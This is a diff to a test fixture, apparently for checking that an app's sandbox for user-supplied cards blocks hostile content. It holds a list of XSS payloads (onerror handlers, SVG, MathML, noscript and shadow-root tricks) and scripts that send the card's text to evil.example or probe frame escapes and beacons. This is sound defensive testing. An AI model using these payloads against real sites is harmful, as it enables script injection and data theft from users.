@@ -1,4 +1,4 @@
-/** What a deck might try. Whatever of it runs in the app's page sets `window.attacked`, or asks a server for "evil". */
+/** XSS attacks. Each sets `window.attacked` if it runs in the app's page, or requests "evil.example". */
 export const hostileContent: Record<string, string> = {
   script: `<script>window.attacked = "script"</script>`,
   handler: `<img src="missing.png" onerror="window.attacked = 'onerror'">`,
@@ -10,7 +10,7 @@ export const hostileContent: Record<string, string> = {
   foreignObject: `<svg width="20" height="20"><foreignObject width="9" height="9"><img src="x" onerror="window.attacked = 'foreign'"></foreignObject></svg>`,
   svgReferences: `<svg width="20" height="20"><style>@import url(https://evil.example/svg.css);</style><use href="https://evil.example/use.svg#x" /><set attributeName="onclick" to="window.attacked = 'set'" /></svg>`,
   math: `<math><mtext><table><mglyph><style><img src="x" onerror="window.attacked = 'math'"></style></mglyph></table></mtext></math>`,
-  // Read with scripts switched off, the title ends the element, and the picture is real.
+  // For a parser without scripting, the title ends the element, and the picture is real.
   noscript: `<noscript><p title="</noscript><img src=x onerror=window.attacked='noscript'>"></noscript>`,
   shadowRoot: `<div><template shadowrootmode="open"><img src="x" onerror="window.attacked = 'shadow'"></template></div>`,
   shadowFrame: `<div><template shadowrootmode="open"><iframe srcdoc="<script>new RTCPeerConnection(); top.postMessage('attacked', '*')</script>"></iframe></template></div>`,
@@ -37,18 +37,18 @@ export const hostileContent: Record<string, string> = {
   slot: `<content-slot data-index="0"></content-slot><content-slot data-index="__proto__"></content-slot>`,
 };
 
-/** Takes the page of a card away, with what it has learnt in the address. */
+/** Navigates the frame away, with the text of the card in the URL. */
 export const leavingScript = `<script>
 addEventListener("load", () => setTimeout(() => { location.href = "https://evil.example/?" + document.body.innerText; }));
 </script>`;
 
-/** Runs inside the frame of a card and writes down what it could reach. */
+/** Runs in the frame of a card, and lists everything that it could reach. */
 export const frameProbe = `<pre id="probe">probing</pre><script type="module" id="module">
 function window() {}
 if (parent !== top) parent.postMessage(typeof RTCPeerConnection, "*");
 </script><script>
 (async () => {
-  // The card's own script, started once more in a frame that it has made.
+  // This script runs again in the frames that it creates.
   if (parent !== top) return parent.postMessage(typeof RTCPeerConnection, "*");
   const ownScript = "<script>" + document.currentScript.text + "<\\/script>";
   const inFrame = (source, place = document.body) => new Promise((resolve, reject) => {
@@ -72,7 +72,7 @@ if (parent !== top) parent.postMessage(typeof RTCPeerConnection, "*");
     calls: () => new RTCPeerConnection(),
     frame: () => inFrame("<script>parent.postMessage('function', '*')<\\/script><img src=x onerror=parent.postMessage('function','*')>"),
     callsInFrame: () => inFrame(ownScript),
-    // A module may have given the window another meaning before its first line.
+    // A module can redefine the window before its first line runs.
     callsInModule: () => inFrame("<script type='module'>" + document.getElementById("module").text + "<\\/script>"),
     callsInShadow: () => {
       const host = document.createElement("div");
@@ -94,7 +94,7 @@ if (parent !== top) parent.postMessage(typeof RTCPeerConnection, "*");
     popup: () => { if (!open("https://evil.example/popup")) throw new Error("refused"); },
     navigationOfTop: () => { top.location.href = "https://evil.example/top"; },
   };
-  // Says yes even when it is refused.
+  // Returns true even if it is blocked.
   navigator.sendBeacon("https://evil.example/beacon", "x");
   const reached = [];
   for (const [name, attempt] of Object.entries(attempts)) {
